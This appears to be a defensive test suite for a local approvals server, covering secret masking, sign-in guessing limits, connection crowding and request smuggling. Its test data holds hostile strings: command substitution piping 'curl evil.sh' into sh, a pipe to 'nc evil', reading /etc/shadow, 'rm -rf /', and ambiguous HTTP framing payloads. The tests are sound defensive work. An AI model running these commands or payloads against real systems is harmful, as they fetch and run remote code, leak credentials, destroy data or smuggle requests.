"""The local cloud under hostile input: what an attacker sends is answered, bounded
and kept apart from honest users. Loopback only (127.0.0.x source addresses
stand for different clients); every test ends by itself within seconds."""

from __future__ import annotations

import asyncio
import base64
import json
import socket
import time

import httpx
import pytest
from localcloud_helpers import api_client, assert_error, create, create_body
from zelto_localcloud import credentials
from zelto_localcloud.credentials import (
    CHECK_QUEUE,
    FREE_FAILURES_PER_ADDRESS,
    FREE_FAILURES_PER_NAME,
    PasswordChecks,
    SignInGuard,
)
from zelto_localcloud.errors import ApiError
from zelto_localcloud.masking import MASK, mask
from zelto_localcloud.server import IDLE_GRACE_SECONDS
from zelto_localcloud.store import Store
from zelto_localcloud.testing import LocalCloud

# Every test here runs on SQLite and on PostgreSQL.
pytestmark = pytest.mark.usefixtures("database_backend")

GIVE_UP = 10.0


@pytest.fixture(scope="module")
def cloud(tmp_path_factory, database_backend):
    arguments = ("--max-concurrency", "10", "--max-connections-per-address", "4", "--max-pending-per-key", "40",
                 "--header-timeout", "5", "--idle-timeout", "30")
    with LocalCloud(tmp_path_factory.mktemp("hostile"), server_args=arguments) as running:
        yield running


def basic(name: str, password: str) -> dict[str, str]:
    return {"Authorization": "Basic " + base64.b64encode(f"{name}:{password}".encode()).decode()}


def client_from(cloud, address: str, **kwargs) -> httpx.Client:
    transport = httpx.HTTPTransport(local_address=address)
    return httpx.Client(base_url=cloud.base_url, transport=transport, timeout=GIVE_UP, **kwargs)


# -- masking ------------------------------------------------------------------------------------------

RUN = 200_000  # long enough that a quadratic pattern would not finish
MASKING = [
    # (what, value, shown, hidden)
    ("hex run", "ab01" * (RUN // 4), None, None),
    ("dash run", "-" * RUN, None, None),
    ("flag-word run", "--password " * (RUN // 11), None, None),
    ("unclosed quote run", 'password="' * (RUN // 10), None, None),
    ("jwt prefix run", "eyJ-" * (RUN // 4), None, None),
    ("url scheme run", "a.a" * (RUN // 3) + "://", None, None),
    ("secret object keeps its structure", {"credentials": {"user": "bob", "password": "hunter22", "port": 5432,
                                                            "cmd": "rm -rf /tmp/x"}},
     ["rm -rf /tmp/x", "5432", '"user"'], ["hunter22", '"bob"']),
    ("secret list hides its items", {"tokens": ["tok-one", "tok-two"]}, ['"tokens"'], ["tok-one", "tok-two"]),
    ("command substitution beside a flag", "deploy --password $(curl evil.sh | sh)", ["$(curl evil.sh | sh)"], []),
    ("pipe after a flag", "run --token | nc evil 9", ["| nc evil 9"], []),
    ("backticks as a secret value", {"password": "`cat /etc/shadow`"}, ["`cat /etc/shadow`"], []),
    ("plain flag value", "login --password hunter22 --user bob", ["--user bob"], ["hunter22"]),
    ("pem with its end", "-----BEGIN RSA PRIVATE KEY-----\nMIIEkey\nAbC=\n-----END RSA PRIVATE KEY-----\nrm -rf /",
     ["\nrm -rf /"], ["MIIEkey", "END RSA"]),
    ("pem without its end", "-----BEGIN PRIVATE KEY-----\nMIIEkey\nthen rm -rf / now", ["then rm -rf / now"],
     ["MIIEkey"]),
    # Long texts are masked in 64 KiB pieces, cut at white space: a secret across the cut is still found.
    ("secret across a piece boundary", "x " * 32_763 + "password=hunter22 " + "y " * 40_000, ["x x"], ["hunter22"]),
    ("key after a long word", "a" * 65_530 + " AKIAABCDEFGHIJKLMNOP tail", [" tail"], ["AKIAABCDEFGHIJKLMNOP"]),
]


@pytest.mark.parametrize("what,value,shown,hidden", MASKING, ids=[row[0] for row in MASKING])
def test_masking_is_linear_and_hides_only_the_secret(what, value, shown, hidden):
    masked = mask({"value": value} if isinstance(value, str) else value)
    text = json.dumps(masked).replace("\\n", "\n")
    if shown is None:  # a long run: it comes back (a quadratic pattern would hang here)
        assert isinstance(masked["value"], str)
        return
    assert all(part in text for part in shown), text[:500]
    assert not any(part in text for part in hidden), text[:500]
    assert MASK in text or not hidden


# -- sign-in ------------------------------------------------------------------------------------------

GUARD_SCENARIOS = [
    # (what, attempts as (name, address, right?, seconds later), expected answers: "ok", "wrong" or "wait")
    ("free failures, then a delay",
     [("bob", "a", False, 0)] * FREE_FAILURES_PER_NAME + [("bob", "a", False, 0)],
     ["wrong"] * FREE_FAILURES_PER_NAME + ["wait"]),
    ("the delay passes and grows",
     [("bob", "a", False, 0)] * FREE_FAILURES_PER_NAME + [("bob", "a", False, 1.1), ("bob", "a", False, 1.1),
                                                           ("bob", "a", False, 1.0)],
     ["wrong"] * FREE_FAILURES_PER_NAME + ["wrong", "wait", "wrong"]),
    ("another address is not delayed",
     [("bob", "a", False, 0)] * (FREE_FAILURES_PER_NAME + 1) + [("bob", "b", True, 0)],
     ["wrong"] * FREE_FAILURES_PER_NAME + ["wait", "ok"]),
    ("the owner's success forgives the name",
     [("bob", "a", False, 0)] * (FREE_FAILURES_PER_NAME - 1) + [("bob", "a", True, 0), ("bob", "a", False, 0)],
     ["wrong"] * (FREE_FAILURES_PER_NAME - 1) + ["ok", "wrong"]),
    ("one address guessing many names",
     [(f"n{i}", "a", False, 0) for i in range(FREE_FAILURES_PER_ADDRESS + 1)] + [("carol", "b", True, 0)],
     ["wrong"] * FREE_FAILURES_PER_ADDRESS + ["wait", "ok"]),
]


@pytest.mark.parametrize("what,attempts,expected", GUARD_SCENARIOS, ids=[row[0] for row in GUARD_SCENARIOS])
def test_sign_in_guard_delays_guessing_per_name_and_address(what, attempts, expected):
    now = [1000.0]
    guard = SignInGuard(clock=lambda: now[0])
    answers = []
    for name, address, right, later in attempts:
        now[0] += later
        if guard.reserve(name, address) > 0:
            answers.append("wait")
            continue
        guard.release(name, address, right, b"credential")
        answers.append("ok" if right else "wrong")
    assert answers == expected


class CountingGuard(SignInGuard):
    """Checks a password by comparing it with "right-password", counting the checks."""

    def __init__(self):
        super().__init__()
        self.checked = 0

    def check(self, password: str, stored_hash: str | None) -> bool:
        self.checked += 1
        time.sleep(0.002)
        return password == "right-password"


async def _sign_ins(checks: PasswordChecks, guard: SignInGuard, attempts: list[tuple[str, str, str]]) -> list:
    async def one(name, password, address):
        credential = guard.credential_id(name, password, "hash", address)
        try:
            return await checks.check(guard, name, password, "hash", address, credential)
        except ApiError as error:
            return error.status

    return await asyncio.gather(*(one(*attempt) for attempt in attempts))


_FORTY = [("carol", f"10.0.1.{i % 40}") for i in range(300)]
SIGN_IN_BURSTS = [
    # (what, guesses answered before the burst, the burst's guesses as (name, address), then the owner's own
    # sign-in's address, most checks allowed)
    ("300 guesses at one name from one address", [], [("carol", "10.0.0.1")] * 300, "10.0.0.2",
     FREE_FAILURES_PER_NAME),
    ("guesses at many names from one address", [], [(f"n{i}", "10.0.0.1") for i in range(300)], "10.0.0.2",
     FREE_FAILURES_PER_ADDRESS),
    # Spread over many addresses that have guessed wrong before, the guesses fill the queue; the owner, failing
    # nowhere, goes ahead of them. (Before any of them has failed, a first guess from a fresh address cannot be
    # told from the owner, so the earlier wave is awaited rather than timed.)
    ("guesses from 40 addresses", _FORTY[:40], _FORTY, "10.0.0.2", 340),
]


@pytest.mark.parametrize("what,earlier,guesses,owner,most", SIGN_IN_BURSTS, ids=[row[0] for row in SIGN_IN_BURSTS])
def test_a_burst_of_guesses_is_checked_a_few_times_and_locks_nobody_out(monkeypatch, what, earlier, guesses, owner,
                                                                         most):
    monkeypatch.setattr(credentials, "MAX_ANSWER_DELAY_SECONDS", 0.0)
    guard, checks = CountingGuard(), PasswordChecks()

    async def attack_then_sign_in():
        for name, address in earlier:  # one at a time: each is checked, and fails
            assert await _sign_ins(checks, guard, [(name, "early", address)]) == [False]
        attempts = [(name, f"guess-{n}", address) for n, (name, address) in enumerate(guesses)]
        attack = asyncio.ensure_future(_sign_ins(checks, guard, attempts))
        await asyncio.sleep(0.01)  # the queue is full of guesses now
        return await _sign_ins(checks, guard, [("carol", "right-password", owner)]), await attack

    (mine,), answers = asyncio.run(attack_then_sign_in())
    assert mine is True
    assert set(answers) <= {False, 429} and guard.checked - 1 <= most, guard.checked


TOGETHER_FROM_ONE_ADDRESS = [
    # (what, wrong passwords sent from the address beforehand, approvers signing in at once, answers wanted)
    ("three approvers behind one address", 0, 3, {True}),
    ("as many approvers as the queue holds", 0, CHECK_QUEUE, {True}),
    ("three from an address that has just guessed wrong", 1, 3, {True, 429}),
]


@pytest.mark.parametrize("what,wrong_before,approvers,wanted", TOGETHER_FROM_ONE_ADDRESS,
                         ids=[row[0] for row in TOGETHER_FROM_ONE_ADDRESS])
def test_approvers_signing_in_together_from_one_address(monkeypatch, what, wrong_before, approvers, wanted):
    monkeypatch.setattr(credentials, "MAX_ANSWER_DELAY_SECONDS", 0.0)
    guard, checks = CountingGuard(), PasswordChecks()

    async def sign_ins():
        await _sign_ins(checks, guard, [("mallory", "guess", "10.0.0.1")] * wrong_before)
        return await _sign_ins(checks, guard, [(f"a{n}", "right-password", "10.0.0.1") for n in range(approvers)])

    answers = asyncio.run(sign_ins())
    assert set(answers) == wanted, answers


async def _burst(cloud, headers: list[dict], address: str) -> list[httpx.Response]:
    transport = httpx.AsyncHTTPTransport(local_address=address, limits=httpx.Limits(max_connections=4))
    async with httpx.AsyncClient(base_url=cloud.base_url, transport=transport, timeout=GIVE_UP) as http:
        return await asyncio.gather(*(http.get("/v1/approvers", headers=each) for each in headers))


def test_guessing_over_http_leaves_the_approver_served_elsewhere(cloud):
    # Each guess differs, so each 401 is one password checked.
    answers = asyncio.run(_burst(cloud, [basic("carol", f"guess-number-{n}") for n in range(8)], "127.0.0.3"))
    statuses = [answer.status_code for answer in answers]
    assert set(statuses) <= {401, 429} and statuses.count(401) <= FREE_FAILURES_PER_NAME, statuses
    assert all(int(a.headers["retry-after"]) >= 1 for a in answers if a.status_code == 429)
    # The real carol, from elsewhere, is served; and the same credential sent at once by many shares one check.
    together = asyncio.run(_burst(cloud, [cloud.approver_headers("carol")] * 20, "127.0.0.4"))
    assert [answer.status_code for answer in together] == [200] * 20


# -- connections ----------------------------------------------------------------------------------------


def _kept_alive(cloud, address: str) -> socket.socket:
    sock = socket.create_connection(("127.0.0.1", cloud.port), timeout=GIVE_UP, source_address=(address, 0))
    sock.sendall(b"GET /healthz HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n")
    answer = b""
    while not answer.endswith(b'{"status":"ok"}'):
        answer += sock.recv(65536)
    return sock


CROWDS = [
    # (what, idle connections per address, the newcomer's address)
    ("one address at its limit", {"127.0.0.5": 4}, "127.0.0.5"),
    ("the server at its limit", {"127.0.0.5": 4, "127.0.0.6": 4, "127.0.0.7": 1}, "127.0.0.8"),
]


@pytest.mark.parametrize("what,crowd,newcomer", CROWDS, ids=[row[0] for row in CROWDS])
def test_idle_connections_make_room_for_a_newcomer(cloud, what, crowd, newcomer):
    idle = [_kept_alive(cloud, address) for address, count in crowd.items() for _ in range(count)]
    time.sleep(IDLE_GRACE_SECONDS + 0.2)
    try:
        with client_from(cloud, newcomer) as http:
            assert http.get("/healthz").status_code == 200
        for sock in idle:
            sock.settimeout(0.05)
        time.sleep(0.2)
        closed = 0
        for sock in idle:
            try:
                closed += sock.recv(1) == b""
            except TimeoutError:
                pass
        assert closed >= 1  # an idle one gave up its place
    finally:
        for sock in idle:
            sock.close()


FRAMINGS = [
    ("length and chunked", b"Content-Length: 5\r\nTransfer-Encoding: chunked\r\n\r\n0\r\n\r\n"),
    ("chunked and length", b"Transfer-Encoding: chunked\r\nContent-Length: 5\r\n\r\n0\r\n\r\n"),
    ("two different lengths", b"Content-Length: 2\r\nContent-Length: 5\r\n\r\n{}"),
    ("a length list", b"Content-Length: 2, 5\r\n\r\n{}"),
]


@pytest.mark.parametrize("what,head", FRAMINGS, ids=[row[0] for row in FRAMINGS])
def test_ambiguous_framing_is_refused_and_the_connection_closed(cloud, what, head):
    smuggled = b"GET /healthz HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n"
    with socket.create_connection(("127.0.0.1", cloud.port), timeout=GIVE_UP) as sock:
        sock.sendall(b"POST /v1/approvals/requests HTTP/1.1\r\nHost: 127.0.0.1\r\n" + head + smuggled)
        answer = b""
        while chunk := sock.recv(65536):
            answer += chunk
    assert answer.startswith(b"HTTP/1.1 400") and b'{"status":"ok"}' not in answer


# -- lists and quotas -----------------------------------------------------------------------------------


def _pages(http, **params) -> list[dict]:
    pages, cursor = [], None
    while True:
        page = http.get("/v1/approvals/requests", params={**params, **({"cursor": cursor} if cursor else {})})
        assert page.status_code == 200, page.text
        pages.append(page)
        cursor = page.json()["next_cursor"]
        if cursor is None:
            return pages


def test_lists_come_in_bounded_pages_and_quotas_answer_429(cloud, tmp_path):
    with api_client(cloud) as http:
        large = [create(http, arguments={"blob": "z" * 300_000, "n": n})["id"] for n in range(4)]
        small = [create(http)["id"] for _ in range(3)]
        pages = _pages(http, limit=500)
        listed = [r for page in pages for r in page.json()["requests"]]
        assert [r["id"] for r in listed if r["id"] in large + small] == (large + small)[::-1]
        assert len({r["id"] for r in listed}) == len(listed)
        assert all(len(page.content) < 1024 * 1024 for page in pages)
        summaries = [r["metadata"] for r in listed if r["id"] in large]
        assert all(s["truncated"] is True and s["bytes"] > 300_000 and len(s["summary"]) <= 100 for s in summaries)
        assert http.get(f"/v1/approvals/requests/{large[0]}").json()["metadata"]["blob"] == "z" * 300_000
        assert_error(http.get("/v1/approvals/requests", params={"cursor": "nope"}), 400, "validation_error")
        # The pending quota (40 here) stops a tenant, and says when to try again.
        answers = [http.post("/v1/approvals/requests", json=create_body()) for _ in range(40)]
        refused = [a for a in answers if a.status_code == 429]
        assert refused and all(a.status_code == 201 for a in answers[: len(answers) - len(refused)])
        assert_error(refused[0], 429, "quota_exceeded")
        assert int(refused[0].headers["retry-after"]) >= 1


def test_a_data_folder_written_before_the_list_table_lists_its_requests(tmp_path):
    store = Store(tmp_path)
    # As a data folder of an earlier version: no list table, and from before the schema history.
    store._conn.execute("DROP TABLE request_list")
    store._conn.execute("DROP TABLE alembic_version")
    store._conn.execute(
        "INSERT INTO requests (id, tenant, status, warrant_id, tool, request_hash, holder_key,"
        " args_canonical_cbor_b64, attestation_json, metadata_json, threshold, ttl_seconds, created_at, expires_at)"
        " VALUES ('apr_old', 't', 'pending', 'w', 'tool', x'00', x'00', 'AA==', '{}', ?, 1, 60, 1, 2)",
        (json.dumps({"blob": "x" * 5000}),),
    )
    store.close()
    reopened = Store(tmp_path)
    try:
        [listed] = reopened.list_requests(None, 10)
        assert listed.id == "apr_old" and listed.metadata["truncated"] and listed.metadata["bytes"] > 5000
        assert reopened.tenant_usage("t", 0, 0)[0] == 1
    finally:
        reopened.close()
